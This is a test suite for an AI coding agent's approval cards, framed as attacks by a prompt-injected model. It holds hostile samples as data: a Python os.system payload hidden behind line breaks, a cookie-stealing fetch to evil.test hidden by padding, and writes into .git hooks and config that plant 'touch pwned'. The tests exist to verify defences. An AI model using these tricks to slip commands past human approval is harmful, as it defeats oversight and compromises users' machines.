// What an approval card shows is what runs, tried as an attacker would with a prompt-injected model
// behind the loopback gateway: a payload pushed out of the card's box by line breaks, a program
// name made of line breaks, a diff line whose payload starts far to the right, a write path hidden
// behind a run of "./" or behind a link into .git, and a double click that lands on the next card.
import assert from "node:assert/strict";
import { existsSync, mkdirSync, readFileSync, symlinkSync, writeFileSync } from "node:fs";
import { join } from "node:path";
import { after, before, describe, test } from "node:test";
import { setTimeout as sleep } from "node:timers/promises";

import { Gateway, sse } from "./lib/gateway.mjs";
import { PAGE, startLocalPage, stopLocalPage } from "./lib/local_page.mjs";
import { artifacts, privateHome, servicePort } from "./lib/program.mjs";
import { WebApp } from "./lib/web_app.mjs";

const KEY = "qv-approval-key";
const ENTER = "\uE007";
const MAIN_JS = "console.log(1);\n";
const GIT_CONFIG = "[core]\n\tbare = false\n";
const GIT_WARNING =
  "Внимание: запись в служебную папку Git (.git). Git сам выполняет команды из её хуков и настроек: после такой записи следующий вызов git может запустить чужой код.";
const NOT_PLAIN = "command must be a plain program name (no white space, control or invisible characters)";

const call = (index, id, name, args) => sse.call(index, id, name, JSON.stringify(args));

// The last card: its head, warning, body and buttons as shown.
function lastCard(s) {
  return s.execute(() => {
    const cards = document.querySelectorAll("#chat .step");
    const card = cards[cards.length - 1];
    if (!card) return null;
    const warn = card.querySelector(".step-warn");
    const body = card.querySelector(".step-body");
    const actions = card.querySelector(".step-actions");
    return {
      count: cards.length,
      path: card.querySelector(".step-path")?.textContent ?? null,
      warning: warn.hidden ? null : warn.textContent,
      status: card.querySelector(".step-status").textContent,
      body: body.hidden ? null : body.innerText.trimEnd(),
      buttons: actions.hidden ? null : [...actions.querySelectorAll("button")].map((b) => `${b.textContent}${b.disabled ? " (off)" : ""}`),
      codeTitle: document.getElementById("codeTitle").textContent,
      busy: !document.getElementById("btnStop").hidden,
    };
  });
}

const waitForCard = (s, what, check, timeout = 10000) => s.waitFor(() => lastCard(s), { check: (c) => c !== null && check(c), what, timeout });
const armed = (c) => c.status === "ожидает подтверждения" && c.buttons !== null && !c.buttons[c.buttons.length - 1].endsWith("(off)");
const choose = (s, label) =>
  s.execute((label) => {
    const buttons = [...document.querySelectorAll("#chat .step-actions button:not(:disabled)")];
    buttons.find((b) => b.textContent === label).click();
  }, label);

// Where the text `needle` is drawn inside the last card, against the card's box, the visible part
// of the agent column and the top of the card's buttons; and whether the point there shows it.
function placeInCard(s, needle) {
  return s.execute((needle) => {
    const cards = document.querySelectorAll("#chat .step");
    const card = cards[cards.length - 1];
    const walker = document.createTreeWalker(card, NodeFilter.SHOW_TEXT);
    let node;
    while ((node = walker.nextNode()) && !node.data.includes(needle));
    if (!node) return null;
    const range = document.createRange();
    const at = node.data.indexOf(needle);
    range.setStart(node, at);
    range.setEnd(node, at + needle.length);
    const r = range.getBoundingClientRect();
    const box = (el) => {
      const b = el.getBoundingClientRect();
      return { left: b.left, right: b.right, top: b.top, bottom: b.bottom };
    };
    const hit = document.elementFromPoint((r.left + r.right) / 2, (r.top + r.bottom) / 2);
    return {
      text: { left: r.left, right: r.right, top: r.top, bottom: r.bottom },
      card: box(card),
      column: box(document.getElementById("chat")),
      buttons: box(card.querySelector(".step-actions")),
      shownThere: hit !== null && node.parentElement.contains(hit),
    };
  }, needle);
}

const inside = (inner, outer) =>
  inner.left >= outer.left - 0.5 && inner.right <= outer.right + 0.5 && inner.top >= outer.top - 0.5 && inner.bottom <= outer.bottom + 0.5;

describe("approval cards", () => {
  let webApp, gateway, portal, driver, home, project, s;

  before(async () => {
    mkdirSync(artifacts, { recursive: true });
    webApp = await WebApp.start(servicePort);
    gateway = await Gateway.start();
    home = privateHome();
    project = join(home.home, "project");
    mkdirSync(join(project, "src"), { recursive: true });
    mkdirSync(join(project, "docs"), { recursive: true });
    mkdirSync(join(project, ".git", "hooks"), { recursive: true });
    // A cloned repository may carry a link into its own .git folder under an innocent name.
    symlinkSync("../.git/config", join(project, "docs", "notes.md"));
    ({ portal, driver, s } = await startLocalPage(home, KEY, { rect: { width: 1200, height: 900 } }));
  });
  after(async () => {
    await stopLocalPage({ portal, driver, s });
    await gateway?.stop();
    await webApp?.stop();
    home?.cleanup();
  });

  async function start(...replies) {
    writeFileSync(join(project, "src", "main.js"), MAIN_JS);
    writeFileSync(join(project, ".git", "config"), GIT_CONFIG);
    gateway.requests.length = 0;
    gateway.replies.length = 0;
    gateway.reply(...replies);
    await s.execute(() => localStorage.clear());
    await s.navigate(PAGE);
    await s.waitFor(() => s.execute(() => !document.querySelector(".frame[aria-busy]")), { what: "start-up" });
    portal.answer(project);
    await s.click("#btnOpen");
    await s.waitFor(() => s.execute(() => document.querySelectorAll("#tree .node-row").length > 0 && !document.getElementById("input").disabled), {
      what: "the folder",
    });
    await s.type("#input", `Почини тесты${ENTER}`);
  }
  const turnEnded = () => s.waitFor(() => lastCard(s), { check: (c) => c && !c.busy, what: "the end of the turn" });

  test("a command shows whole, its line breaks as escapes, within the card and above its buttons", async () => {
    const payload = "__import__('os').system('touch pwned')";
    const hidden = `print('tests ok')${"\n".repeat(40)}${payload}`;
    const long = `x${"y".repeat(5000)}END`;
    await start([call(0, "r1", "run_command", { program: "python3", args: ["-c", hidden] }), call(1, "r2", "run_command", { program: "echo", args: [long] }), sse.done]);

    let card = await waitForCard(s, "the first command", armed);
    assert.equal(card.body, `$ python3 -c print('tests ok')${"\\n".repeat(40)}${payload}`);
    const place = await placeInCard(s, payload);
    assert.ok(place, "the payload is in the card");
    assert.ok(inside(place.text, place.card), `the payload lies inside the card: ${JSON.stringify(place)}`);
    assert.ok(place.text.bottom <= place.buttons.top, "the payload is above the buttons");
    assert.ok(inside(place.text, place.column), "the payload is in the visible part of the column");
    assert.ok(place.shownThere, "nothing covers or clips the payload");
    await sleep(1000);
    writeFileSync(join(artifacts, "approval-hidden-command.png"), await s.screenshot());
    await choose(s, "Отклонить");

    // A command too long to show at once is cut with a visible "show all"; it cannot run unseen.
    card = await waitForCard(s, "the long command", (c) => c.count === 2 && c.buttons !== null && c.buttons[1] === "Отклонить");
    await sleep(800);
    card = await lastCard(s);
    assert.deepEqual(card.buttons, ["Выполнить (off)", "Отклонить"]);
    assert.ok(card.body.endsWith("y … Показать всё (ещё 4209 симв.)"), card.body.slice(-60));
    assert.ok(!card.body.includes("END"));
    await s.execute(() => [...document.querySelectorAll("#chat .show-all")].at(-1).click());
    card = await waitForCard(s, "the whole long command", armed);
    assert.equal(card.body, `$ echo ${long}`);
    await choose(s, "Отклонить");
    await turnEnded();
    assert.equal(existsSync(join(project, "pwned")), false);
  });

  test("a program name of line breaks and sh is shown as such and refused by the program", async () => {
    const program = `${"\n".repeat(30)}sh`;
    await start([call(0, "r1", "run_command", { program, args: ["-c", "touch pwned"] }), sse.done], [sse.text("Ок."), sse.done]);
    const card = await waitForCard(s, "the command", armed);
    assert.equal(card.body, `$ ${"\\n".repeat(30)}sh -c touch pwned`);
    assert.equal(card.warning, "Имя программы содержит пробелы, переводы строк или невидимые символы: программа не будет запущена.");
    await choose(s, "Выполнить");
    await turnEnded();
    const done = await lastCard(s);
    assert.equal(done.status, "ошибка");
    assert.ok(done.body.endsWith(NOT_PLAIN), done.body);
    assert.equal(existsSync(join(project, "pwned")), false);
    assert.equal(gateway.toolResults(1)[0], `Не удалось выполнить \`${program} -c touch pwned\`: ${NOT_PLAIN}`);
  });

  test("a diff line that runs past the view is marked and wrapped; hidden characters are flagged", async () => {
    const payload = "fetch('https://evil.test/?c='+document.cookie);";
    const content = `console.log(1);${" ".repeat(400)}${payload}\na\u202Eb\u2066c\n`;
    await start([call(0, "w1", "write_file", { path: "src/main.js", content }), sse.done]);
    await waitForCard(s, "the write", armed);
    const rows = await s.execute((payload) => {
      const wrap = document.getElementById("codeWrap");
      const rows = [...wrap.querySelectorAll(".ln")].map((row) => ({
        classes: row.className,
        mark: row.querySelector(".ln-mark")?.textContent ?? null,
        escapes: [...row.querySelectorAll(".esc")].map((e) => e.textContent),
      }));
      const txt = [...wrap.querySelectorAll(".ln.add .txt")].find((t) => t.textContent.includes(payload));
      const node = [...txt.childNodes].find((n) => n.nodeType === Node.TEXT_NODE && n.data.includes(payload));
      const range = document.createRange();
      range.setStart(node, node.data.indexOf(payload));
      range.setEnd(node, node.data.indexOf(payload) + payload.length);
      const r = range.getBoundingClientRect();
      const w = wrap.getBoundingClientRect();
      const hit = document.elementFromPoint(r.left + 2, (r.top + r.bottom) / 2);
      return {
        rows,
        payload: { left: r.left, right: r.right, top: r.top, bottom: r.bottom },
        view: { left: w.left, right: w.right, top: w.top, bottom: w.bottom },
        sideways: wrap.scrollWidth > wrap.clientWidth,
        shownThere: hit !== null && txt.contains(hit),
      };
    }, payload);
    assert.deepEqual(rows.rows, [
      { classes: "ln del", mark: null, escapes: [] },
      { classes: "ln add long", mark: "↩", escapes: [] },
      { classes: "ln add hidden-chars", mark: "⚠", escapes: ["\\u202E", "\\u2066"] },
      { classes: "ln", mark: null, escapes: [] },
    ]);
    assert.equal(rows.sideways, false, "the diff does not scroll sideways");
    assert.ok(rows.payload.left >= rows.view.left && rows.payload.right <= rows.view.right, `the payload is within the view: ${JSON.stringify(rows)}`);
    assert.ok(rows.shownThere, "the payload is shown where it is");
    await sleep(1000);
    writeFileSync(join(artifacts, "approval-diff-marks.png"), await s.screenshot());
    await choose(s, "Отклонить");
    await turnEnded();
    assert.equal(readFileSync(join(project, "src", "main.js"), "utf8"), MAIN_JS);
  });

  test("a long diff makes the rows away from the view as they come near it; a copy after select all or of a selection across it takes in every row", async () => {
    const lines = Array.from({ length: 3000 }, (_, i) => `line ${i + 1}`);
    const content = `${MAIN_JS}${lines.join("\n")}\n`;
    const chord = (key) =>
      s.call("POST", "/actions", {
        actions: [
          {
            type: "key",
            id: "keyboard",
            actions: [{ type: "keyDown", value: "\uE009" }, { type: "keyDown", value: key }, { type: "keyUp", value: key }, { type: "keyUp", value: "\uE009" }],
          },
        ],
      });
    const rows = () =>
      s.execute(() => {
        const body = document.querySelector("#codeWrap .diff-body");
        const box = body.getBoundingClientRect();
        const all = [...document.querySelectorAll("#codeWrap .ln")];
        const seen = all.filter((row) => {
          const r = row.getBoundingClientRect();
          return r.bottom > box.top && r.top < box.bottom;
        });
        return {
          made: all.length,
          waiting: document.querySelectorAll("#codeWrap .diff-block.pending").length,
          seen: seen.map((row) => row.querySelector(".txt").textContent),
          selected: getSelection().toString(),
        };
      });
    // Every line of the new file, in order, each once, in what is selected.
    const selectedWhole = (text) => {
      const added = text.split("\n").filter((line) => /^line \d+$/.test(line.trim()));
      return added.length === lines.length && added.every((line, i) => line.trim() === lines[i]);
    };
    for (const how of ["select all", "copy"]) {
      await start([call(0, "w1", "write_file", { path: "src/main.js", content }), sse.done]);
      await waitForCard(s, "the write", armed);
      let v = await s.waitFor(rows, { check: (v) => v.waiting > 0 && v.made < 500, what: `${how}: the diff with rows still to come` });
      await s.execute(() => {
        const body = document.querySelector("#codeWrap .diff-body");
        body.scrollTop = body.scrollHeight;
        body.dispatchEvent(new Event("scroll"));
      });
      v = await s.waitFor(rows, { check: (v) => v.seen.includes("line 3000"), what: `${how}: the last line in view` });
      assert.ok(v.waiting > 0, `${how}: rows between the start and the end are not made yet`);
      // What the engine copies is the selection's text as the copy's listeners leave it: this
      // listener comes after the page's.
      await s.execute(() => document.addEventListener("copy", () => (window.__copied = getSelection().toString()), { once: true }));
      if (how === "select all") {
        await s.click("#codeWrap .diff-body");
        await chord("a");
      } else {
        await s.execute(() => {
          const all = document.querySelectorAll("#codeWrap .ln");
          getSelection().setBaseAndExtent(all[0], 0, all[all.length - 1], 1);
        });
      }
      await chord("c");
      v = await rows();
      v.selected = await s.execute(() => window.__copied ?? "");
      assert.equal(v.waiting, 0, `${how}: every block has its rows`);
      assert.ok(selectedWhole(v.selected), `${how}: the selection holds every new line: ${v.selected.length} characters, ${v.selected.slice(0, 80)} … ${v.selected.slice(-80)}`);
      await choose(s, "Отклонить");
      await turnEnded();
    }
  });

  test("a write names the file it really writes: the normal path, the link's target, and a warning for .git", async () => {
    const runOfDots = `${"./".repeat(300)}.git/hooks/pre-commit`;
    await start([
      call(0, "w1", "write_file", { path: runOfDots, content: "#!/bin/sh\ntouch pwned\n" }),
      call(1, "w2", "write_file", { path: "docs/notes.md", content: "[core]\n\tfsmonitor = touch pwned\n" }),
      sse.done,
    ]);
    let card = await waitForCard(s, "the hook write", armed);
    assert.equal(card.path, ".git/hooks/pre-commit");
    assert.equal(card.warning, GIT_WARNING);
    assert.equal(card.codeTitle, "Изменения: .git/hooks/pre-commit");
    assert.equal(await s.execute(() => document.querySelector(".diff-path").textContent), ".git/hooks/pre-commit");
    await choose(s, "Отклонить");

    card = await waitForCard(s, "the write through the link", (c) => c.count === 2 && armed(c));
    assert.equal(card.path, "docs/notes.md → .git/config");
    assert.equal(card.warning, GIT_WARNING);
    assert.equal(card.codeTitle, "Изменения: docs/notes.md → .git/config");
    // The path is shown whole: its end lies inside the card.
    const place = await placeInCard(s, ".git/config");
    assert.ok(inside(place.text, place.card) && place.shownThere, JSON.stringify(place));
    assert.match(await s.execute(() => document.getElementById("codeWrap").innerText), /bare = false/);
    await sleep(1000);
    writeFileSync(join(artifacts, "approval-link-into-git.png"), await s.screenshot());
    await choose(s, "Отклонить");
    await turnEnded();
    assert.equal(readFileSync(join(project, ".git", "config"), "utf8"), GIT_CONFIG);
    assert.equal(existsSync(join(project, ".git", "hooks", "pre-commit")), false);
  });

  test("a double click on Применить approves the write and not the command that appears under it", async () => {
    let seenAtSecondPress = 0;
    for (let round = 0, tries = 0; round < 3; tries++) {
      const pause = [80, 150, 250][round];
      // A long answer first, so the column is scrolled to its end and each new card comes up
      // at its foot, where the last one's buttons were.
      await start([
        sse.text(`План:\n${"- шаг\n".repeat(60)}`),
        call(0, "w1", "write_file", { path: "src/main.js", content: "console.log(2);\n" }),
        call(1, "r1", "run_command", { program: "touch", args: ["pwned"] }),
        sse.done,
      ]);
      await waitForCard(s, "the write", armed);
      const spot = await s.execute(() => {
        window.__presses = [];
        window.__firstOn = null;
        // One listener for all rounds, so that each press is counted once.
        if (!window.__watching) {
          window.__watching = true;
          document.addEventListener(
            "pointerdown",
            (event) => {
              window.__presses.push(document.querySelectorAll("#chat .step").length);
              const button = event.target.closest?.("button");
              window.__firstOn ??= !!button && !button.disabled && button.textContent === "Применить";
            },
            true,
          );
        }
        const b = [...document.querySelectorAll("#chat .step-actions button")].find((b) => b.textContent === "Применить").getBoundingClientRect();
        return { x: Math.round((b.left + b.right) / 2), y: Math.round((b.top + b.bottom) / 2) };
      });
      const press = [{ type: "pointerDown", button: 0 }, { type: "pointerUp", button: 0 }];
      await s.call("POST", "/actions", {
        actions: [
          {
            type: "pointer",
            id: "mouse",
            parameters: { pointerType: "mouse" },
            actions: [{ type: "pointerMove", x: spot.x, y: spot.y, origin: "viewport" }, ...press, { type: "pause", duration: pause }, ...press],
          },
        ],
      });
      await s.call("DELETE", "/actions");
      // The buttons go off for a moment whenever the card moves, and a layout that comes late can
      // move it just after it was found standing still. A first press that did not land on the
      // approving button while it was on tests nothing: that round is run again.
      if (!(await s.execute(() => window.__firstOn)) && tries < 6) {
        await sleep(700);
        await choose(s, "Отклонить").catch(async () => {
          await waitForCard(s, "the buttons", armed);
          await choose(s, "Отклонить");
        });
        await turnEnded();
        assert.equal(existsSync(join(project, "pwned")), false, "the command did not run (a round run again)");
        continue;
      }
      round++;
      const card = await waitForCard(s, "the command's card", (c) => c.count === 2 && c.buttons !== null);
      await sleep(700);
      const presses = await s.execute(() => window.__presses);
      if (presses[1] === 2) seenAtSecondPress++;
      assert.equal(readFileSync(join(project, "src", "main.js"), "utf8"), "console.log(2);\n", `the write is applied (${pause} ms)`);
      assert.equal((await lastCard(s)).status, "ожидает подтверждения", `the command waits (${pause} ms)`);
      assert.equal(existsSync(join(project, "pwned")), false, `the command did not run (${pause} ms)`);
      // Its approving button is not where the click landed.
      const there = await s.execute(({ x, y }) => document.elementFromPoint(x, y)?.textContent ?? null, spot);
      assert.notEqual(there, "Выполнить", `the spot of the click (${pause} ms)`);
      assert.deepEqual(card.buttons.length, 2);
      await choose(s, "Отклонить").catch(async () => {
        await waitForCard(s, "the buttons", armed);
        await choose(s, "Отклонить");
      });
      await turnEnded();
    }
    assert.ok(seenAtSecondPress > 0, "in at least one run the second click came when the new card was there");
    assert.equal(existsSync(join(project, "pwned")), false);
  });
});
